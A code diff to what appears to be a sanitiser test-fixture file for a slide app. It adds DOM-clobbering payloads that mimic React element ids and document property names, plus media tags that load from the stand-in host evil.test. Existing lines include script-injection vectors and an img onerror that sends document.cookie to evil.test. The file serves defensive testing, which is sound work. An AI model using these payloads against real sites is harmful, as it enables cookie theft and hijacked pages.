@@ -37,6 +37,31 @@ export const COVERING: string[] = [
   '<div style="outline:3000px solid #d92222">contorno</div>',
 ];
 
+/** Every id the app's own elements could be given, as React names them, the first `count` of them. */
+export const appIds = (count: number) => Array.from({ length: count }, (_, n) => `_r_${n.toString(32)}_`);
+
+// Ids and names that would take the place of the app's own elements or of the document's properties.
+export const NAMING: string[] = [
+  appIds(256)
+    .map((id) => `<span id="${id}" hidden>respuesta correcta</span>`)
+    .join(''),
+  '<b aria-owns="_r_1_ _r_2_ _r_3_" aria-describedby="_r_4_">dueño</b>',
+  '<img name="getelementbyid" src="media/slides/ecuaciones.png"><img id="cookie" src="media/slides/ecuaciones.png">',
+  '<a id="location" name="localstorage">lugar</a><img name="body"><img name="queryselector">',
+  '<input name="addeventlistener"><input id="defaultview">',
+];
+
+// Pictures, posters and sounds from another host, which the sanitiser must not let the page ask for.
+export const FOREIGN_MEDIA: string[] = [
+  '<img src="media/slides/ecuaciones.png" srcset="https://evil.test/srcset.png 2x" width=80>',
+  '<picture><source srcset="https://evil.test/picture.webp"><img src="media/slides/ecuaciones.png" width=80></picture>',
+  '<video poster="https://evil.test/poster.png" src="https://evil.test/video.mp4" width=80></video>',
+  '<video width=80><source src="//evil.test/source.mp4"><track default src="https://evil.test/track.vtt"></video>',
+  '<audio controls><source src="https://evil.test/source.ogg"></audio>',
+  '<table background="https://evil.test/fondo.png"><tr><td>tabla</td></tr></table>',
+  '<svg width=80 height=40><image href="https://evil.test/svg.png" width=80 height=40></image></svg>',
+];
+
 // Slides carry their HTML lower-cased, so the hook the payloads call is all lower case.
 export const VECTORS: string[] = [
   '<script>pwn(§)</script>',
@@ -123,6 +148,8 @@ export const VECTORS: string[] = [
   `<img src=x onerror="fetch('https://evil.test/'+document.cookie)">`,
   ...NAVIGATING,
   ...COVERING,
+  ...NAMING,
+  ...FOREIGN_MEDIA,
 ];
 
 // Each vector alone, inside a paragraph and inside a list item.
